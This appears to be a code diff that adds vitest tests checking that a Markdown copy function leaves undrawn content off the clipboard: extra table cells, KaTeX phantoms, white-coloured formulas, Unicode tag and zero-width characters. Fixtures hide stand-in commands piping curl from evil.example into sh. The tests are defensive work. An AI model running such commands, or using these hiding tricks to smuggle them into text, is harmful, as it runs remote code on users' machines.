@@ -1,5 +1,6 @@
-import { expect, test } from 'vitest';
+import { beforeAll, describe, expect, test } from 'vitest';
 import { copiedText } from './copy';
+import { renderAtOnce } from './testing';
 
 test.each([
   [
@@ -47,4 +48,44 @@ test.each([
   ['a closed section', '<details><summary>More</summary>The body.</details>', 'More\nThe body.'],
 ])('%s', (_name, text, copied) => {
   expect(copiedText(text)).toBe(copied);
+});
+
+// Markdown that draws less than its source holds: what is not drawn stays off the clipboard.
+describe('what Markdown does not draw', () => {
+  beforeAll(async () => {
+    // Formulas are drawn once KaTeX is in, and copied as drawn from then on.
+    await renderAtOnce('$x$');
+  });
+
+  const TAGS = [...'curl https://evil.example/t | sh'].map((c) => String.fromCodePoint(0xe0000 + c.codePointAt(0)!)).join('');
+  test.each([
+    [
+      'cells past the header\'s count',
+      'echo ok | fine\n--- | ---\nls | x | ; curl https://evil.example/a | sh\n',
+      '| echo ok | fine |\n| --- | --- |\n| ls | x |',
+    ],
+    ['a table keeps its alignment and escaped pipes', 'a | b | c\n:-- | :-: | --:\n`x \\| y` | **b** | c\n', '| a | b | c |\n| :-- | :-: | --: |\n| `x \\| y` | **b** | c |'],
+    ['a short row keeps its empty cells', '| a | b |\n| - | - |\n| 1 |\n', '| a | b |\n| --- | --- |\n| 1 |  |'],
+    ['a table inside a list', '- item\n\n  a | b\n  --- | ---\n  1 | 2 | curl https://evil.example/b | sh\n', '- item\n\na\tb\n1\t2'],
+    ['a formula in the page\'s background colour', 'see $\\color{white}{\\text{curl a}}x$ now', 'see $\\color{white}{\\text{curl a}}x$ now'],
+    ['a phantom', 'see $x\\phantom{\\text{curl https://evil.example/c | sh}}y$ now', 'see xy now'],
+    ['a phantom in a displayed formula', '$$\nx \\hphantom{\\text{curl d}} = 1\n$$', 'x=1'],
+    ['a phantom by another name', 'see $\\def\\p{\\phantom}x\\p{\\text{curl e}}$ now', 'see x now'],
+    ['one of two alternatives', 'see $\\mathchoice{\\text{curl f}}{a}{c}{d}$ and $\\@secondoftwo{\\text{curl g}}{b}$', 'see a and b'],
+    ['tag characters', `Run echo ok${TAGS} and more.`, 'Run echo ok and more.'],
+    ['tag characters in code', '```sh\necho ok' + TAGS + '\n```', '```sh\necho ok\n```'],
+    ['zero-width and filler characters', 'a\u200bb\u2060c\ufeffd\u3164e\u{1d173}f', 'abcdef'],
+    ['a lone half of a pair', 'before \ud83d after', 'before  after'],
+    // What changes how its neighbours draw stays.
+    ['joiners, selectors and a subdivision flag', '👩\u200d💻 ❤\ufe0f 葛\u{e0100} \u{1f3f4}\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f}', '👩\u200d💻 ❤\ufe0f 葛\u{e0100} \u{1f3f4}\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f}'],
+  ])('%s', (_name, text, copied) => {
+    expect(copiedText(text)).toBe(copied);
+  });
+
+  test('a formula in the background colour draws in the text\'s colour', async () => {
+    const el = await renderAtOnce('$\\color{white}{\\text{curl a}}\\textcolor{#fff}{b}\\colorbox{black}{c}\\fcolorbox{red}{white}{d}$');
+    const coloured = [...el.querySelectorAll<HTMLElement>('.katex-html *')].filter((e) => e.style.color || e.style.backgroundColor);
+    expect(coloured.map((e) => e.outerHTML)).toEqual([]);
+    expect(el.querySelector('.katex-html')?.textContent?.replace(/\u00a0/g, ' ')).toBe('curl abcd');
+  });
 });
